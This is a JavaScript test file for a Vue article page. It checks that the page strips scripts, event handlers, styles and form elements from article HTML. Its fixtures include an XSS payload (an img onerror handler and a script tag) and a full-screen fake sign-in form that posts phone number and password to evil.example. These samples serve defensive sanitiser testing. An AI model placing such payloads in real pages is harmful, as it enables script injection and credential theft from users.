// @vitest-environment jsdom
// The sanitiser needs a DOM that follows the standard where removed nodes are concerned; happy-dom does not.
import { afterEach, describe, expect, it } from 'vitest';
import { mountPage } from '@/platform/testing';
import { fakeService, type Answer, type FakeService } from '@/service/testing';
import Detail from './public-welfare-detail.vue';

/**
 * Set anew by each `open`; the optional call below covers a test that ends before a service
 * exists.
 */
let svc: FakeService | undefined;
afterEach(() => svc?.restore());

describe('public-welfare detail', () => {
  // The answer is scripted before mounting, since the page requests the article as it loads. The
  // id in the query is what the request must carry.
  const open = (answer: Answer) => {
    svc = fakeService({ getArticleDetail: answer });
    return mountPage(Detail, { path: 'pages/home/public-welfare/public-welfare-detail', query: { id: '3' } });
  };

  it("draws the article of the address's id as rich text, with scripts left out", async () => {
    const h = await open({
      code: 1,
      msg: '',
      data: { txt: '<h3>旧衣新生</h3><img src="x" onerror="alert(1)"><script>alert(2)</script>' },
    });
    expect(svc!.calls('getArticleDetail')[0].params).toEqual({ id: '3' });
    const body = h.wrapper.find('.welfare-detail');
    expect(body.find('h3').text()).toBe('旧衣新生');
    // Looks at the produced markup, because a leftover handler attribute or script element would
    // not appear in the text.
    expect(body.html()).not.toMatch(/onerror|script/);
  });

  it('an article that draws a fake sign-in form over the app shows its text only', async () => {
    const h = await open({
      code: 1,
      msg: '',
      data: {
        txt:
          '<style>.tavvo-page{display:none}</style>' +
          '<div style="position:fixed;inset:0;z-index:99999;background:#fff">' +
          '<form action="https://evil.example/steal" method="post"><p>请重新登录</p>' +
          '<input name="mobile"><input type="password" name="password"><button>登录</button></form></div>' +
          '<p style="position:absolute;top:0;color:red">正文</p>',
      },
    });
    const body = h.wrapper.find('.welfare-detail');
    // The tag is passed as the message, so a failure names the element that was left in.
    for (const tag of ['style', 'form', 'input', 'button']) expect(body.findAll(tag), tag).toHaveLength(0);
    const styles = body.findAll('[style]').map((e) => e.attributes('style'));
    // Of the two inline styles only the harmless part of one is kept: position and top are gone
    // from the paragraph, and the wrapper has no style at all.
    expect(styles).toEqual(['color: red']);
    // The text inside removed form elements stays, so the button's label runs on between the two
    // paragraphs.
    expect(body.text()).toBe('请重新登录登录正文');
  });

  // A refusal is silent here, while a missing answer raises the network toast.
  it.each([
    [{ code: 0, msg: '文章不存在' }, []],
    ['fail' as const, [{ title: '网络错误', icon: 'none', duration: 1500 }]],
  ])('on %j shows nothing but %j', async (answer, toasts) => {
    const h = await open(answer);
    expect(h.toasts).toEqual(toasts);
    expect(h.wrapper.find('.welfare-detail').text()).toBe('');
  });
});
